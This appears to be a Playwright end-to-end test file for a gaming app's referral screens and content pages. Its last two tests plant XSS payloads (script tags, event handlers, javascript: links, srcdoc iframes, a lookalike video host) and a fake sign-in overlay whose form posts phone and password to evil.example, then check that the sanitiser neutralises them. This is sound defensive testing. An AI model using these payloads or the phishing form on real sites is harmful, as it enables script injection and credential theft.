import type { BrowserContext, Page } from '@playwright/test';
import { test, expect, screenshot, DEMO_PASSWORD, DEMO_PHONE } from './fixtures';
import { signInAs } from './support/signed-in';

/** Stands in for the video host, which this machine cannot reach. */
async function stubVideoHost(context: BrowserContext) {
  await context.route(/^https:\/\/www\.youtube(-nocookie)?\.com\//, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Video</title><p>Video</p>' }),
  );
}

/**
 * Hidden also holds when the text is not in the page at all, so this may return before loading has
 * begun. The steps after it must therefore wait for their own elements.
 */
const referralsReady = (page: Page) => expect(page.getByText('Loading referral details…')).toBeHidden();

/** Opens an address in the signed-in app and waits for the launch splash to go. */
async function visit(page: Page, path: string) {
  // The path is resolved against the baseURL fixture. This is a full document load, not a move
  // inside the app, so the session has to survive a reload.
  await page.goto(path);
  await expect(page.locator('.orvix-splash')).toBeHidden();
}

test.describe('referrals', () => {
  test('a new player copies their invite code and applies a friend’s code', async ({ page, context, service, axe }, testInfo) => {
    // The test reads the clipboard back from inside the page, which the browser refuses without
    // this permission.
    await context.grantPermissions(['clipboard-read', 'clipboard-write']);
    // The balance is given because newPlayer falls back to 1000. A new account also has no invited
    // friends, which the empty-list check relies on.
    const player = await service.newPlayer(0);
    await signInAs(page, player, { at: '/referrals' });
    await referralsReady(page);

    await expect(page.getByRole('heading', { level: 1, name: 'Refer & earn' })).toBeVisible();
    const code = (await page.getByTestId('invite-code').textContent())?.trim() ?? '';
    // OX is followed by six characters from A-Z and 2-9, so the digits 0 and 1 never pass. A
    // missing code becomes an empty string above and fails here, before it is used to build the
    // expected link.
    expect(code).toMatch(/^OX[A-Z2-9]{6}$/);
    await expect(page.getByLabel('Your personal invite link')).toHaveValue(`${service.origin}/register?ref=${code}`);
    await expect(page.getByText('Your invite list is empty')).toBeVisible();

    await page.getByRole('button', { name: 'Copy invite code' }).click();
    await expect(page.getByRole('status').filter({ hasText: 'Copied to clipboard.' })).toBeVisible();
    // The message only says that copying worked; this compares what really reached the clipboard.
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(code);

    const field = page.getByRole('textbox', { name: 'Enter referral code' });
    // Typed in lower case on purpose: after a successful apply the field must show the code as
    // ASHA50. That is the demo player's own code, checked in the demo test below.
    await field.fill('asha50');
    await page.getByRole('button', { name: 'Apply code' }).click();
    await expect(page.getByRole('status').filter({ hasText: 'Referral code applied.' })).toBeVisible();
    await expect(page.getByText('Current code: ASHA50')).toBeVisible();
    await expect(field).toHaveValue('ASHA50');

    await axe(page);
    await screenshot(page, testInfo, 'referrals-applied');
    // Screenshots cover just the viewport, so the form has to be scrolled into it first.
    await page.locator('.orvix-referrals__apply').evaluate((el) => el.scrollIntoView({ block: 'center' }));
    await screenshot(page, testInfo, 'referrals-apply-form');

    // The player's own code in lower case must still be recognised as their own. On a refusal the
    // field keeps exactly what was typed, unlike the upper-casing seen after a success.
    await field.fill(code.toLowerCase());
    await page.getByRole('button', { name: 'Apply code' }).click();
    await expect(page.getByRole('alert')).toHaveText('You cannot apply your own referral code.');
    await expect(field).toHaveValue(code.toLowerCase());
  });

  test('without a share sheet the invite opens the messaging link with the whole text', async ({ page, context, service }) => {
    const player = await service.newPlayer(0);
    // Init scripts run before the page's own scripts, but only in documents loaded after they are
    // added, so this comes before signing in.
    await page.addInitScript(() => {
      // The desktop browser here may or may not offer a sheet; this journey is about the fallback.
      Object.defineProperty(navigator, 'share', { value: undefined, configurable: true });
    });
    // The link opens in a new page, which a route set on the first page alone would not cover.
    await context.route('https://wa.me/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>Messaging</title>' }));
    await signInAs(page, player, { at: '/referrals' });
    await referralsReady(page);
    const link = await page.getByLabel('Your personal invite link').inputValue();
    const code = (await page.getByTestId('invite-code').textContent())?.trim();

    // Waiting starts before the click and is awaited after it; started later, it could miss the
    // new page and hang until the timeout.
    const popup = context.waitForEvent('page');
    await page.getByRole('button', { name: 'Share invite link' }).click();
    const opened = await popup;
    const url = new URL(opened.url());
    expect(url.origin).toBe('https://wa.me');
    // searchParams undoes the percent-encoding, so the text is compared in plain form, including
    // the spaces and the "?ref=" inside the invite link.
    expect(url.searchParams.get('text')).toBe(`Join me on the app using my referral code ${code}. ${link}`);
    // Opened without an opener: the messaging page cannot reach back into the app.
    expect(await opened.evaluate(() => window.opener)).toBeNull();
    await opened.close();
  });

  test('the demo player sees the friends they invited, their rewards, and no form after depositing', async ({ page, axe }, testInfo) => {
    await signInAs(page, { phone: DEMO_PHONE, password: DEMO_PASSWORD }, { at: '/referrals' });
    await referralsReady(page);
    await expect(page.getByTestId('invite-code')).toHaveText('ASHA50');
    // Other journeys may add friends of the demo player; the seeded three are always there.
    const rows = page.locator('.orvix-referrals__person');
    // Filtering by the seeded names keeps the count at three however many other friends have
    // joined.
    await expect(rows.filter({ hasText: /Ravi Kumar|Meera Shah|Kiran Rao/ })).toHaveCount(3);
    await expect(rows.filter({ hasText: 'Ravi Kumar' })).toContainText('+₹50.00');
    await expect(rows.filter({ hasText: 'Kiran Rao' })).toContainText('Pending');
    await expect(rows.filter({ hasText: 'Kiran Rao' })).toContainText('First deposit: Not made yet');
    await expect(page.getByText('Total rewards')).toBeVisible();
    // Only the shape of the total is checked, because its value can grow with other friends. The
    // anchors make the whole text count: ₹60.00 matches, while a row's +₹50.00 does not.
    await expect(page.getByText(/^₹\d+\.\d{2}$/)).toBeVisible();
    await expect(rows.filter({ hasText: 'Meera Shah' })).toContainText('+₹10.00');
    // Checked after the rows have appeared, since a count of zero would also hold on a screen that
    // is still loading.
    await expect(page.getByRole('textbox', { name: 'Enter referral code' })).toHaveCount(0);
    await axe(page);
    await screenshot(page, testInfo, 'referrals-demo');
    await page.locator('.orvix-referrals__list-card').evaluate((el) => el.scrollIntoView({ block: 'start' }));
    await screenshot(page, testInfo, 'referrals-demo-list');
  });
});

test.describe('content pages', () => {
  test('each demo page reads, with the rates table and the boxed video', async ({ page, context, service, axe }, testInfo) => {
    await stubVideoHost(context);
    const player = await service.newPlayer(0);
    // Kept signed in, so each page can be opened by its address.
    await signInAs(page, player, { at: '/page/how-to-play', remember: true });

    for (const [slug, name] of [
      ['how-to-play', 'How to play'],
      ['game-rates', 'Game rates'],
      ['terms-conditions', 'Terms & conditions'],
      ['offers', 'Offers'],
    ] as const) {
      await visit(page, `/page/${slug}`);
      await expect(page.getByRole('heading', { level: 1, name })).toBeVisible();
      await expect(page.getByText('📘 ORVIX INFORMATION CENTER')).toBeVisible();
      await expect(page.getByTestId('page-body')).not.toBeEmpty();
      await axe(page);
      await screenshot(page, testInfo, `page-${slug}`);
      if (slug === 'game-rates') {
        const table = page.getByRole('region', { name: 'Winning rates' }).getByRole('table');
        await expect(table.getByRole('row', { name: /Jodi/ }).getByRole('cell')).toHaveText(['₹95', '₹950']);
      }
      if (slug === 'offers') {
        const frame = page.locator('.orvix-video-box > iframe');
        await expect(frame).toHaveCount(1);
        await expect(frame).toHaveAttribute('title', 'YouTube video');
        await expect(frame).toHaveAttribute('src', /^https:\/\/www\.youtube-nocookie\.com\/embed\//);
        const box = await page.locator('.orvix-video-box').boundingBox();
        const frameBox = await frame.boundingBox();
        expect(box && Math.abs(box.width / box.height - 16 / 9)).toBeLessThan(0.02);
        expect(frameBox?.width).toBeCloseTo(box?.width ?? 0, 0);
        await expect(page.getByRole('link', { name: 'offer rules' })).toHaveAttribute('rel', 'noopener noreferrer');
      }
    }

    await visit(page, '/page/no-such-page');
    await expect(page.getByRole('heading', { level: 1, name: 'Page unavailable' })).toBeVisible();
    await expect(page.getByRole('alert')).toHaveText('Page not found.');
    await screenshot(page, testInfo, 'page-missing');
    await page.getByRole('link', { name: 'Back Home' }).click();
    await expect(page).toHaveURL(/\/dashboard$/);
  });

  test('a page carrying scripts shows its text and runs nothing', async ({ page, service, pageWatch }, testInfo) => {
    const slug = `hostile-${Date.now()}`;
    await service.operator('PUT', `/operator/pages/${slug}`, {
      name: 'Hostile page',
      content: [
        '<p>Plain words stay.</p>',
        '<script>window.__ran = "script"</script>',
        '<img src="/nope.png" alt="" onerror="window.__ran = \'onerror\'">',
        '<a id="js-link" href="javascript:window.__ran=\'link\'">Tap me</a>',
        '<iframe srcdoc="<script>parent.__ran = \'srcdoc\'</script>"></iframe>',
        '<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>',
        '<svg><script>window.__ran = "svg"</script></svg>',
        '<p onmouseover="window.__ran = \'hover\'">Hover words stay.</p>',
      ].join(''),
    });
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const player = await service.newPlayer(0);
    await signInAs(page, player, { at: `/page/${slug}` });

    const body = page.getByTestId('page-body');
    await expect(body).toContainText('Plain words stay.');
    await expect(body).toContainText('Hover words stay.');
    await expect(body.locator('script, iframe')).toHaveCount(0);
    await page.getByText('Hover words stay.').hover();
    await page.getByText('Tap me').click();
    await expect(page).toHaveURL(new RegExp(`/page/${slug}$`));
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
    expect(await body.evaluate((el) => el.innerHTML)).not.toMatch(/on\w+=|javascript:|srcdoc/i);
    expect(dialogs).toEqual([]);
    await screenshot(page, testInfo, 'page-hostile');

    // Newer Chromium versions check the page policy while the sanitiser parses the content, so each handler
    // attribute in it is reported (and refused) there before it is removed; older ones report nothing. Those
    // reports are expected; any other violation is still caught by the page watch.
    const parsed = 'CSP violation: script-src-attr inline';
    for (let i = pageWatch.console.indexOf(parsed); i !== -1; i = pageWatch.console.indexOf(parsed)) {
      pageWatch.console.splice(i, 1);
    }
  });
  test('a page cannot draw a sign-in form or an overlay over the app', async ({ page, service }, testInfo) => {
    const slug = `overlay-${Date.now()}`;
    await service.operator('PUT', `/operator/pages/${slug}`, {
      name: 'Overlay page',
      content: [
        '<p>Offer details.</p>',
        '<div id="fake" style="position:fixed;inset:0;z-index:99999;background:#fff">',
        '<h2>Session expired</h2>',
        '<form action="https://evil.example/steal" method="post">',
        '<input name="phone" placeholder="Mobile number"><input type="password" name="password" placeholder="Password">',
        '<select name="x"><option>1</option></select><textarea name="y"></textarea>',
        '<button type="submit">Sign in again</button>',
        '</form></div>',
      ].join(''),
    });
    const player = await service.newPlayer(0);
    await signInAs(page, player, { at: `/page/${slug}` });

    const body = page.getByTestId('page-body');
    await expect(body).toContainText('Offer details.');
    await expect(body.locator('form, input, button, select, textarea, [style]')).toHaveCount(0);
    await expect(page.locator('input[type="password"]')).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'Sign in again' })).toHaveCount(0);
    // The words are left as plain text inside the page, not laid over the app.
    const heading = body.getByRole('heading', { name: 'Session expired' });
    await expect(heading).toBeVisible();
    expect(await heading.evaluate((el) => getComputedStyle(el.parentElement as Element).position)).not.toBe('fixed');
    const onTop = await page.evaluate(() => {
      const el = document.elementFromPoint(innerWidth / 2, 20);
      return el ? !el.closest('[data-testid="page-body"]') : false;
    });
    expect(onTop).toBe(true);
    await screenshot(page, testInfo, 'page-overlay');
  });
});
